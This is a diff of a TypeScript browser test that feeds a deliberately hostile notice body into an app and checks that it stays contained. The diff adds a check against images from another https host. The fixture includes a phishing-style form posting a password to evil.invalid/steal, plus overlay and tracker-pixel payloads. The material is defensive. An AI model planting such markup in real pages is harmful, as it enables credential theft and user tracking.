@@ -3,7 +3,8 @@ import { seeText, type Journey } from '../lib'
 
 // A notice body written to take the app over: a form posting elsewhere, a full-screen fixed
 // layer, the app's own overlay class, a blown-up transform, a link that would replace the app
-// and one to another site, pictures from a plain-http tracker and over https.
+// and one to another site, pictures from a plain-http tracker, from another https host and from
+// the market's picture hosting (img.invalid, named by the journeys' build).
 const HOSTILE = [
   '<h3>活动说明</h3>',
   '<form action="https://evil.invalid/steal" method="post"><input name="pw" type="password" placeholder="输入密码"><button type="submit">立即领取</button></form>',
@@ -12,6 +13,7 @@ const HOSTILE = [
   '<p style="transform:scale(40);color:#333">放大文字</p>',
   '<p><a href="#/pages/login/login">站内跳转</a> <a href="https://outside.invalid/rules">外部规则</a></p>',
   '<img src="http://tracker.invalid/pixel.gif" alt="">',
+  '<img src="https://outside.invalid/pixel.png" alt="">',
   '<img src="https://img.invalid/notice.png" alt="">',
 ].join('')
 
@@ -31,7 +33,7 @@ async function inside(page: Page, selector: string): Promise<boolean> {
 
 export const journeys: Journey[] = [
   {
-    name: 'a hostile notice body stays inside the notice: no form, no layer over the screen, links open apart, no tracker pictures',
+    name: 'a hostile notice body stays inside the notice: no form, no layer over the screen, links open apart, pictures from the market alone',
     async run({ newPhone, shot }) {
       const { context, page } = await newPhone()
       const asked: { url: string; referer: string | undefined }[] = []
@@ -80,8 +82,9 @@ export const journeys: Journey[] = [
 
       const tracker = asked.filter((a) => a.url.startsWith('http://tracker.invalid'))
       if (tracker.length) throw new Error('the plain-http picture was fetched')
+      if (asked.some((a) => a.url === 'https://outside.invalid/pixel.png')) throw new Error('a picture from another https host was fetched')
       const picture = asked.find((a) => a.url === 'https://img.invalid/notice.png')
-      if (!picture) throw new Error('the https picture was not shown')
+      if (!picture) throw new Error('the picture of the market’s picture hosting was not shown')
       if (picture.referer) throw new Error('the picture was sent a referrer: ' + picture.referer)
       if (asked.some((a) => a.url.startsWith('https://evil.invalid'))) throw new Error('the form was sent')
       await context.close()
